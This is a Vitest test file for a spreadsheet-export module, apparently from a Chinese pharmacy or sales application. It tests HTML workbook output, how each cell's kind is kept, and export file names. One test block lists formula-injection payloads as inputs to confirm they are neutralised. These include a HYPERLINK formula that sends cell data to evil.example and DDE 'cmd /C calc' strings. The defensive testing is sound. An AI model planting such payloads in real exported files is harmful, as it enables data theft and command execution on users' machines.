import { describe, expect, it } from 'vitest';
import { exportName, randomPart, workbookCell, workbookText } from './workbook';
import { clockDigits, monthDayDigits } from './periods';

const TEXT = ` style="mso-number-format:'\\@'" sdnum="2052;0;@"`;
const TITLE = ` style="text-align: center; mso-number-format:'\\@'" sdnum="2052;0;@"`;

describe('workbook text', () => {
  it('is the Office workbook form: namespaces, one sheet "sht1", centred titles, cells escaped and ending in a TAB', () => {
    const text = workbookText(['标题', 'A&B<C'], [['O\'K药店', 12.5], ['=SUM(A1)', null as never]]);
    expect(text).toBe(
      '<html xmlns:o="urn:schemas-microsoft-com:office:office" xmlns:x="urn:schemas-microsoft-com:office:excel" xmlns="http://www.w3.org/TR/REC-html40">' +
        '<head><!--[if gte mso 9]><xml encoding="UTF-8"><x:ExcelWorkbook><x:ExcelWorksheets><x:ExcelWorksheet><x:Name>sht1</x:Name>' +
        '<x:WorksheetOptions><x:DisplayGridlines/></x:WorksheetOptions></x:ExcelWorksheet></x:ExcelWorksheets></x:ExcelWorkbook></xml><![endif]--></head>' +
        `<body><table><tr><td${TITLE}>标题</td><td${TITLE}>A&amp;B&lt;C</td></tr>` +
        `<tr><td${TEXT}>O'K药店\t</td><td>12.5\t</td></tr><tr><td${TEXT}>'=SUM(A1)\t</td><td${TEXT}>\t</td></tr></table></body></html>`,
    );
  });

  it('reads back through an HTML parser as the cells given', () => {
    const doc = new DOMParser().parseFromString(workbookText(['x'], [['A&B<C>"\'', 0.1 + 0.2]]), 'text/html');
    expect([...doc.querySelectorAll('td')].map((td) => td.textContent)).toEqual(['x', 'A&B<C>"\'\t', '0.30000000000000004\t']);
  });
});

describe('each cell keeps its kind', () => {
  const parsed = (row: unknown[]) => [...new DOMParser().parseFromString(workbookText([], [row]), 'text/html').querySelectorAll('td')];

  it.each([
    // Codes: leading zeros, more digits than a spreadsheet keeps, or more whole digits than Office writes out.
    ['00123', 'text'],
    ['0123', 'text'],
    ['690123456789012345', 'text'],
    ['6901234567890', 'text'],
    ['320102199001011234', 'text'],
    ['1234567890.123456', 'text'],
    ['1.2.3', 'text'],
    ['1e3', 'text'],
    ['', 'text'],
    ['-', 'text'],
    [null, 'text'],
    [Number.NaN, 'text'],
    // Figures as the lists show them.
    [12.5, 'figure'],
    [-5, 'figure'],
    ['0', 'figure'],
    ['0.05', 'figure'],
    ['12.50', 'figure'],
    ['12345678901', 'figure'],
    ['12345678901.2345', 'figure'],
    ['-5', 'figure'],
    ['+3.2', 'figure'],
    ['-12.5%', 'figure'],
    ['-1,234.50', 'figure'],
  ])('%j is a %s', (v, kind) => {
    expect(workbookCell(v).kind).toBe(kind);
    const [td] = parsed([v]);
    // A text carries the text format of Office and of LibreOffice; a figure carries none.
    const marks = [td.getAttribute('style'), td.getAttribute('sdnum')];
    expect(marks).toEqual(kind === 'text' ? ["mso-number-format:'\\@'", '2052;0;@'] : [null, null]);
  });

  it('writes a figure and a code character for character', () => {
    expect(parsed(['-1,234.50', '00123', 7]).map((td) => td.textContent)).toEqual(['-1,234.50\t', '00123\t', '7\t']);
  });
});

describe('texts a spreadsheet would take as formulas', () => {
  const cells = (titles: unknown[], row: unknown[]) => [...new DOMParser().parseFromString(workbookText(titles, [row]), 'text/html').querySelectorAll('td')].map((td) => td.textContent);

  it.each([
    ['=HYPERLINK("http://evil.example/?"&A1,"x")', '\'=HYPERLINK("http://evil.example/?"&A1,"x")'],
    ['+1+cmd|\' /C calc\'!A0', '\'+1+cmd|\' /C calc\'!A0'],
    ['-2+3+cmd|\' /C calc\'!A0', '\'-2+3+cmd|\' /C calc\'!A0'],
    ['@SUM(1+1)*cmd|\' /C calc\'!A0', '\'@SUM(1+1)*cmd|\' /C calc\'!A0'],
    // The first non-blank character counts: blanks, tabs and line breaks before it change nothing.
    [' =1+1', '\' =1+1'],
    ['\n=1+1', '\'\n=1+1'],
    ['\t=1+1', '\'\t=1+1'],
    ['\r=1+1', '\'\r=1+1'],
    ['\u3000@x', '\'\u3000@x'],
    [' =HYPERLINK("http://evil.example/","点此")', '\' =HYPERLINK("http://evil.example/","点此")'],
    ['--', '\'--'],
    ['-1e3', '\'-1e3'],
    ['- 5', '\'- 5'],
    ['-', '-'],
    ['药店=门店', '药店=门店'],
    ['a\n=1+1', 'a\n=1+1'],
  ])('%j is written as %j', (cell, want) => {
    expect(cells(['t'], [cell])).toEqual(['t', `${want}\t`]);
  });

  it('neutralises a column title too', () => {
    expect(cells(['=1+1', '-5'], ['a', 'b'])).toEqual(["'=1+1", '-5', 'a\t', 'b\t']);
  });
});

describe('export file name', () => {
  const fixed = (xs: number[]) => {
    let i = 0;
    return () => xs[i++ % xs.length];
  };

  it.each([
    ['time before the random part', false, '计划制定1220163005-3fa9c.xlsx'],
    ['the random part before the time (visit results)', true, '计划制定1220-3fa9c163005.xlsx'],
  ])('puts %s', (_, randomFirst, want) => {
    const name = exportName('计划制定', '1220', new Date(2024, 11, 20, 16, 30, 5), randomFirst, fixed([3 / 16, 15 / 16, 10 / 16, 9 / 16, 12 / 16]));
    expect([name, name.length]).toEqual([want, 25]);
  });

  it('names a page opened on 31 December and exported on 1 January by the day opened and the time of export', () => {
    const opened = monthDayDigits(new Date(2024, 11, 31, 23, 59));
    expect(exportName('拜访计划', opened, new Date(2025, 0, 1, 0, 0, 7))).toMatch(/^拜访计划1231000007-[0-9a-f]{5}\.xlsx$/);
    expect(clockDigits(new Date(2025, 0, 1, 9, 5, 3))).toBe('090503');
  });

  it('draws five lower-case hex digits, each on its own; two exports in one second differ', () => {
    expect(randomPart(() => 0.9999999)).toBe('-fffff');
    expect(randomPart(() => 0)).toBe('-00000');
    const now = new Date(2024, 2, 20, 10, 0, 0);
    const names = new Set(Array.from({ length: 20 }, () => exportName('采购查询', '0320', now)));
    expect(names.size).toBeGreaterThan(1);
  });
});
